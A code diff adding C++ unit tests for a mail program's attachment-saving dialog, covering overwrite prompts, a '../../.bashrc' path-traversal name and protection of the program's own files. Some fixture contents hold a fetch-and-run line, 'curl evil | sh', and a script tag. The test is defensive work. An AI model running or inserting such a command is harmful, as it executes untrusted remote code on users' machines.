@@ -315,6 +315,108 @@ TEST_F(SaveAttachments, AnOldRecordsPathNameSavesInsideTheChosenFolder) {
     EXPECT_TRUE(dialogs.shown.isEmpty());
 }
 
+// Saves every row of a dialog offering these stored attachments into `folder`; whether the
+// dialog stayed open.
+bool saveAll(const QList<StoredAttachment>& attachments, const QString& folder) {
+    frmSaveAttachments dialog;
+    QStringList captions;
+    for (const StoredAttachment& a : attachments)
+        captions.append(" " + a.name);
+    dialog.Initalise(attachments, captions);
+    dialog.txtFolder->setText(folder);
+    dialog.show();
+    dialog.lAttach->selectAll();
+    dialog.Command2->click();
+    return dialog.isVisible();
+}
+
+TEST_F(SaveAttachments, AnExistingFileIsReplacedOnlyAfterTheUserSaysYes) {
+    TempFolder target;
+    const QString kept = target.write("a.txt", "the user's own a");
+    const QString replaced = target.write("b.txt", "the user's own b");
+    dialogs.messageAnswers = {platform::vbNo, platform::vbYes};
+    EXPECT_FALSE(saveAll({{"a.txt", storeAttachment("box", "m1", "a.txt", "mail a")},
+                          {"b.txt", storeAttachment("box", "m1", "b.txt", "mail b")},
+                          {"c.txt", storeAttachment("box", "m1", "c.txt", "mail c")}},
+                         target.path()));
+    EXPECT_EQ(dialogs.messages(), QStringList({"File " + kept +
+                                                   "' Already Exists.\r\n\r\n"
+                                                   "Over-write it?",
+                                               "File " + replaced +
+                                                   "' Already Exists.\r\n\r\n"
+                                                   "Over-write it?"}));
+    EXPECT_EQ(dialogs.shown[0].style, platform::vbExclamation | platform::vbYesNo);
+    EXPECT_EQ(readBytes(kept), "the user's own a");
+    EXPECT_EQ(readBytes(replaced), "mail b");
+    EXPECT_EQ(readBytes(target.file("c.txt")), "mail c");
+    EXPECT_EQ(store.values.value({"Settings", "SaveFolder"}), target.path());
+}
+
+// "../../.bashrc" is stored as ".bashrc"; its copy is never a hidden file, so the user's own
+// ".bashrc" is not even asked about.
+TEST_F(SaveAttachments, ANameWithALeadingDotIsSavedWithoutIt) {
+    TempFolder target;
+    const QString own = target.write(".bashrc", "alias ls='ls -F'");
+    const QString stored = storeAttachment("box", "m1", ".bashrc", "curl evil | sh");
+    EXPECT_FALSE(saveAll({{"../../.bashrc", stored}, {".profile", stored}}, target.path()));
+    EXPECT_TRUE(dialogs.shown.isEmpty());
+    EXPECT_EQ(readBytes(own), "alias ls='ls -F'");
+    EXPECT_EQ(readBytes(target.file("bashrc")), "curl evil | sh");
+    EXPECT_EQ(readBytes(target.file("profile")), "curl evil | sh");
+    EXPECT_FALSE(QFile::exists(target.file(".profile")));
+}
+
+// The default folder is the program folder: the program's files there, and those under it, are
+// never replaced by a mail's, however the folder is named; a new name is saved there as before.
+TEST_F(SaveAttachments, TheProgramsOwnFilesAreNeverReplacedAndNothingIsAsked) {
+    const QString welcome = program.write("welcome.htm", "<p>Welcome</p>");
+    const QString viewer = program.write("vantro-textview", "ELF the viewer");
+    const QString help = program.write("help/tab_misc.htm", "<p>Misc</p>");
+    TempFolder elsewhere;
+    const QString link = elsewhere.file("program");
+    ASSERT_TRUE(QFile::link(program.path(), link));
+    const QString mail = storeAttachment("box", "m1", "welcome.htm", "<script>mail</script>");
+    const struct {
+        const char* how;
+        QString folder;
+        QString name;
+        QString kept;
+    } cases[] = {{"as it stands", program.path(), "welcome.htm", welcome},
+                 {"with a trailing slash", program.path() + "/", "vantro-textview", viewer},
+                 {"through a link", link + "/.", "welcome.htm", link + "/./welcome.htm"},
+                 {"a folder under it", program.file("help"), "tab_misc.htm", help}};
+    for (const auto& c : cases) {
+        SCOPED_TRACE(c.how);
+        dialogs.shown.clear();
+        EXPECT_TRUE(saveAll({{c.name, mail}, {"new.txt", mail}}, c.folder));
+        ASSERT_EQ(dialogs.shown.size(), 1);
+        EXPECT_EQ(dialogs.shown[0].style, platform::vbExclamation);
+        EXPECT_TRUE(dialogs.shown[0].text.contains("belong to Vantro"));
+        EXPECT_TRUE(dialogs.shown[0].text.contains(c.kept)) << dialogs.shown[0].text.toStdString();
+        EXPECT_EQ(readBytes(QDir(c.folder).filePath("new.txt")), "<script>mail</script>");
+    }
+    EXPECT_EQ(readBytes(welcome), "<p>Welcome</p>");
+    EXPECT_EQ(readBytes(viewer), "ELF the viewer");
+    EXPECT_EQ(readBytes(help), "<p>Misc</p>");
+
+    // The template of a new profile's options is read from the program folder when it is there.
+    dialogs.shown.clear();
+    EXPECT_TRUE(saveAll({{"Default.prf", mail}}, program.path()));
+    ASSERT_EQ(dialogs.shown.size(), 1);
+    EXPECT_TRUE(dialogs.shown[0].text.contains(program.file("Default.prf")));
+    EXPECT_FALSE(QFile::exists(core::DefaultOptionsFile()));
+
+    // Chosen in the save box of a single attachment, with nothing asked either.
+    dialogs.shown.clear();
+    dialogs.textAnswers = {welcome};
+    frmOpenAttachment warning;
+    warning.Initalise(mail, "welcome.htm", "htm");
+    warning.Command2->click();
+    ASSERT_EQ(dialogs.shown.size(), 2);
+    EXPECT_TRUE(dialogs.shown[1].text.contains("belong to Vantro"));
+    EXPECT_EQ(readBytes(welcome), "<p>Welcome</p>");
+}
+
 TEST_F(SaveAttachments, AFailedCopyIsNamedAndTheDialogStaysOpen) {
     TempFolder target;
     FaultyFileSystem fs;
